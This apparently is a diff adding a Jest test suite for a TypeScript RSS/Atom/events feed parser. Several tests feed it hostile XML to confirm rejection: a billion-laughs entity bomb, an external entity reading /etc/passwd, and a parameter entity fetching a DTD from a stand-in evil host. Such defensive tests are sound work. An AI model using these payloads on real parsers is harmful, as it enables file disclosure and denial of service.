@@ -1,0 +1,119 @@
+import { readFileSync } from 'fs';
+import { join } from 'path';
+
+import { MAX_FEED_TEXT_LENGTH, parse, type FeedRecord } from './index';
+
+const FIXTURES = join(__dirname, '../../emulator/fixtures/feeds');
+
+describe('parse', () => {
+  it.each([
+    ['channel beats feed', '<root><feed/><channel><title>R</title></channel></root>', 'rss-v2'],
+    ['RSS 1.0 with unprefixed channel', '<rdf:RDF xmlns:rdf="urn:rdf"><channel/><item/></rdf:RDF>', 'rss-v2'],
+    ['feed beats events', '<events><feed/></events>', 'atom-v1'],
+    ['events alone', '<events/>', 'events-v3'],
+  ])('detects the format: %s', async (_name, text, type) => {
+    await expect(parse(text)).resolves.toMatchObject({ type });
+  });
+
+  it.each([
+    ['no known element', '<html><body/></html>', 'Unable to find any RSS element in feed'],
+    [
+      'prefixed Atom',
+      '<a:feed xmlns:a="http://www.w3.org/2005/Atom"/>',
+      'Unable to find any RSS element in feed',
+    ],
+    ['text that is not XML', 'not xml at all', 'missing root element'],
+    ['broken nesting', '<rss><channel></rss>', 'mismatch'],
+    // A mere warning fails the feed, with the first message reported.
+    ['a parser warning', '<rss><channel a=b></channel></rss>', 'attribute "b" missed quot'],
+    ['an unknown entity', '<rss><channel>&nbsp;</channel></rss>', 'entity not found'],
+    ['an invalid event', '<events><event/></events>', 'has no dates'],
+  ])('fails for %s', async (_name, text, message) => {
+    await expect(parse(text)).rejects.toThrow(message);
+  });
+
+  it('delivers its result on a later turn, never during the call', async () => {
+    const seen: string[] = [];
+    const pending = parse('<rss><channel/></rss>').then(() => seen.push('record'));
+    const failing = parse('nope').catch(() => seen.push('failure'));
+    expect(seen).toEqual([]);
+    await Promise.all([pending, failing]);
+    expect(seen.sort()).toEqual(['failure', 'record']);
+  });
+
+  it('refuses a text over the size limit before parsing it', async () => {
+    const tooLong = '<rss><channel>' + ' '.repeat(MAX_FEED_TEXT_LENGTH);
+    await expect(parse(tooLong)).rejects.toThrow(`longer than ${MAX_FEED_TEXT_LENGTH} characters`);
+    expect(MAX_FEED_TEXT_LENGTH).toBe(5 * 1024 * 1024);
+  });
+
+  it('refuses an entity expansion bomb at once', async () => {
+    const laughs = [
+      '<?xml version="1.0"?>',
+      '<!DOCTYPE rss [',
+      '  <!ENTITY lol "lol">',
+      ...Array.from({ length: 9 }, (_, i) => {
+        const previous = i === 0 ? '&lol;' : `&lol${i};`;
+        return `  <!ENTITY lol${i + 1} "${previous.repeat(10)}">`;
+      }),
+      ']>',
+      '<rss><channel><title>&lol9;</title></channel></rss>',
+    ].join('\n');
+    const started = Date.now();
+    await expect(parse(laughs)).rejects.toThrow('declare entities');
+    expect(Date.now() - started).toBeLessThan(500);
+  });
+
+  it.each([
+    [
+      'an external entity',
+      '<!DOCTYPE rss [<!ENTITY x SYSTEM "file:///etc/passwd">]><rss><channel><title>&x;</title></channel></rss>',
+    ],
+    [
+      'a parameter entity after a comment',
+      '<!-- c --><!DOCTYPE rss [<!-- ] > --><!ENTITY % p SYSTEM "https://evil.example/x.dtd">%p;]><rss><channel/></rss>',
+    ],
+  ])('refuses a DOCTYPE declaring %s', async (_name, text) => {
+    await expect(parse(text)).rejects.toThrow('declare entities');
+  });
+
+  it('accepts a DOCTYPE that only names an external DTD, without fetching it', async () => {
+    const text =
+      '<!DOCTYPE rss PUBLIC "-//Netscape Communications//DTD RSS 0.91//EN" "http://my.netscape.com/publish/formats/rss-0.91.dtd">' +
+      '<rss version="0.91"><channel><title>Old</title></channel></rss>';
+    await expect(parse(text)).resolves.toMatchObject({ type: 'rss-v2', title: 'Old' });
+  });
+
+  describe('emulator sample feeds', () => {
+    const read = (name: string): Promise<FeedRecord> => parse(readFileSync(join(FIXTURES, name), 'utf8'));
+
+    it('news: RSS with iTunes tags, 8 items with images and enclosures', async () => {
+      const record = await read('pelwin-news.rss.xml');
+      expect(record.type).toBe('rss-v2');
+      expect(record.items).toHaveLength(8);
+      for (const item of record.items) {
+        expect(item.imageUrl?.url).toMatch(/^https:\/\//);
+        expect(item.links[0].url).toMatch(/^https:\/\//);
+        expect(item.enclosures?.length).toBe(1);
+      }
+      if (record.type !== 'events-v3') expect(record.itunes.owner.email).toBe('podcast@pelwin.example');
+    });
+
+    it('blog: Atom with 5 entries', async () => {
+      const record = await read('pelwin-blog.atom.xml');
+      expect(record.type).toBe('atom-v1');
+      expect(record.items).toHaveLength(5);
+      for (const item of record.items) expect(item.links[0].url).toMatch(/^https:\/\//);
+    });
+
+    it('events: 6 events with dates and one clean link each', async () => {
+      const record = await read('pelwin-events.xml');
+      expect(record.type).toBe('events-v3');
+      expect(record.items).toHaveLength(6);
+      for (const item of record.items) {
+        expect(item.dates?.startDate).toMatch(/^\d{4}-\d{2}-\d{2}$/);
+        expect(item.links).toEqual([{ url: expect.stringMatching(/^https:\/\/\S+$/) }]);
+      }
+    });
+  });
+});
